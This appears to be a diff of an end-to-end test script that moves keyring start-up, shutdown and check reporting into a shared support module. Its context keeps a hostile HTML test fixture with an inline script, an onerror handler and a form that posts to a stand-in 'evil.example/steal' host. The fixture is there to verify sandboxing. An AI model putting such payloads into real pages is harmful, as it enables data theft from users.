@@ -31,36 +31,14 @@ if os.environ.get("OV_E2E_INNER") != "1":
            "/usr/bin/python3", os.path.abspath(__file__), *sys.argv[1:]]
     sys.exit(subprocess.run(cmd, env=env).returncode)
 
-import dbus  # noqa: E402
+from e2e_support import check, finish, start_keyring, stop_keyring  # noqa: E402
 
-failures = []
 LANDING = "https://example.com/landing"
 HOSTILE = ('<html><head><script>parent.__ran = "script"; document.documentElement.dataset.ran = "1";</script></head><body>'
            '<img src="data:," onerror="parent.__ran = \'handler\'">'
            '<form action="https://evil.example/steal" method="post" target="_blank"><input name="a" value="b">'
            '<button id="send">Send</button></form>'
            f'<a id="out" href="{LANDING}">Landing page</a></body></html>')
-
-
-def check(ok, what):
-    print(("ok   " if ok else "FAIL ") + what, flush=True)
-    if not ok:
-        failures.append(what)
-
-
-def start_keyring(env):
-    keyring_env = {k: v for k, v in env.items() if k != "DISPLAY"}
-    out = subprocess.run(["gnome-keyring-daemon", "--unlock", "--components=secrets"], input=b"e2e-password",
-                         env=keyring_env, capture_output=True, timeout=60)
-    if out.returncode != 0:
-        sys.exit("gnome-keyring-daemon did not start: " + out.stderr.decode())
-    bus = dbus.SessionBus()
-    for _ in range(100):
-        if bus.name_has_owner("org.freedesktop.secrets"):
-            break
-        time.sleep(0.1)
-    return int(bus.get_object("org.freedesktop.DBus", "/org/freedesktop/DBus").GetConnectionUnixProcessID(
-        "org.freedesktop.secrets", dbus_interface="org.freedesktop.DBus"))
 
 
 def click_at(x, y):
@@ -249,16 +227,9 @@ def main():
         if service:
             service.terminate()
             service.wait(timeout=30)
-        if keyring_pid:
-            try:
-                os.kill(keyring_pid, 15)
-            except ProcessLookupError:
-                pass
+        stop_keyring(keyring_pid)
         shutil.rmtree(work, ignore_errors=True)
-    if failures:
-        print(f"{len(failures)} check(s) failed", flush=True)
-        sys.exit(1)
-    print("all checks passed", flush=True)
+    finish()
 
 
 main()
